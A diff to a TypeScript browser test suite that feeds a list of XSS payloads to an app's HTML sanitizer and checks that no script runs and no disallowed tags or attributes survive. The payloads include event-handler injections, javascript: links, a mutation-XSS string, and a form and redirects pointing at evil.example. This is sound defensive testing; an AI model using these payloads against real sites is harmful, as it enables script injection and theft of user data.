@@ -30,7 +30,10 @@ async function setLayout(road: Road, modern: boolean) {
 async function open(road: Road, route: string) {
   await road.page.goto(road.url(route, { bridge: 'sim' }))
   await road.page.reload()
-  await road.page.waitForSelector('#app-content')
+  await road.page.waitForSelector('#app-content', { timeout: 15000 }).catch(async (error: unknown) => {
+    const body = await road.page.evaluate(() => `${location.href} ${document.body.innerText.slice(0, 300)}`)
+    throw new Error(`no content area on ${route}: ${body} | ${road.pageErrors.join(' ; ')} | ${road.consoleLines.slice(-8).join(' ; ')} | ${String(error)}`)
+  })
   await road.page.waitForFunction(() => !document.querySelector('.app-loader'))
 }
 
@@ -218,6 +221,7 @@ describe('the frame in both layouts', () => {
 })
 
 const XSS = [
+  '<p><a href="https://mairie.example/horaires">Horaires</a></p>',
   '<script>window.__ran = (window.__ran || 0) + 1</script>',
   '<img src="x" onerror="window.__ran = (window.__ran || 0) + 1">',
   '<a href="javascript:window.__ran=1">lien piégé</a>',
@@ -225,7 +229,11 @@ const XSS = [
   '<iframe src="javascript:parent.__ran=1"></iframe>',
   '<form action="https://evil.example/steal"><input name="code"><button>Envoyer</button></form>',
   '<p onclick="window.__ran=1" style="position:fixed;inset:0">cliquez</p>',
-  '<a href="https://mairie.example/horaires">Horaires</a>',
+  '<a href="JaVaScRiPt:window.__ran=1">majuscules</a><img src="javascript:window.__ran=1">',
+  '<math><mtext><table><mglyph><style><img src=x onerror="window.__ran=1"></style></mglyph></table></mtext></math>',
+  '<details open ontoggle="window.__ran=1"><summary>x</summary></details>',
+  '<input autofocus onfocus="window.__ran=1"><object data="data:text/html,<script>parent.__ran=1</script>"></object>',
+  '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">',
 ].join('')
 
 describe('server markup from the back office', () => {
@@ -245,11 +253,19 @@ describe('server markup from the back office', () => {
 
   async function nothingRan(page: Page) {
     await page.waitForTimeout(300)
-    const state = await page.evaluate(() => ({
-      ran: (window as unknown as { __ran?: number }).__ran ?? 0,
-      dangerous: document.querySelectorAll('.safe-html script, .safe-html iframe, .safe-html svg, .safe-html form, .safe-html input, .safe-html [onerror], .safe-html [onclick], .safe-html [onload], .safe-html [style], .safe-html a[href^="javascript"]').length,
-    }))
-    expect(state).toEqual({ ran: 0, dangerous: 0 })
+    const state = await page.evaluate(() => {
+      const allowedTags = new Set(['A', 'B', 'BR', 'DIV', 'EM', 'H1', 'H2', 'H3', 'H4', 'I', 'IMG', 'LI', 'OL', 'P', 'SPAN', 'STRONG', 'TABLE', 'TBODY', 'TD', 'TH', 'THEAD', 'TR', 'U', 'UL', 'SMALL', 'BLOCKQUOTE', 'HR'])
+      const bad: string[] = []
+      for (const el of document.querySelectorAll('.safe-html *')) {
+        if (!allowedTags.has(el.tagName)) bad.push(el.tagName)
+        for (const attr of el.attributes) {
+          if (/^on/i.test(attr.name) || attr.name === 'style') bad.push(`${el.tagName}[${attr.name}]`)
+          if ((attr.name === 'href' || attr.name === 'src') && !/^(https?:|mailto:|tel:|data:image\/)/i.test(attr.value)) bad.push(`${el.tagName}[${attr.name}=${attr.value}]`)
+        }
+      }
+      return { ran: (window as unknown as { __ran?: number }).__ran ?? 0, dangerous: bad.length, bad }
+    })
+    expect(state).toEqual({ ran: 0, dangerous: 0, bad: [] })
   }
 
   it.each([
@@ -303,7 +319,9 @@ describe('first start without the back office', () => {
     await waitRoute(page, '/erreurapi')
     await page.getByText("Une erreur est survenue lors de la tentative de connexion à l'API.").waitFor()
     await page.getByRole('button', { name: 'Réessayez' }).click()
-    await page.getByText("La connexion à l'API a de nouveau échoué.").waitFor({ timeout: 20000 })
+    await page.getByText("La connexion à l'API a de nouveau échoué.").waitFor({ timeout: 45000 }).catch((error: unknown) => {
+      throw new Error(`no failure message: ${road.consoleLines.slice(-12).join(' ; ')} | ${String(error)}`)
+    })
     expect(await currentRoute(page)).toBe('/erreurapi')
     expect(await seriousViolations(page)).toEqual([])
     expect(road.pageErrors).toEqual([])
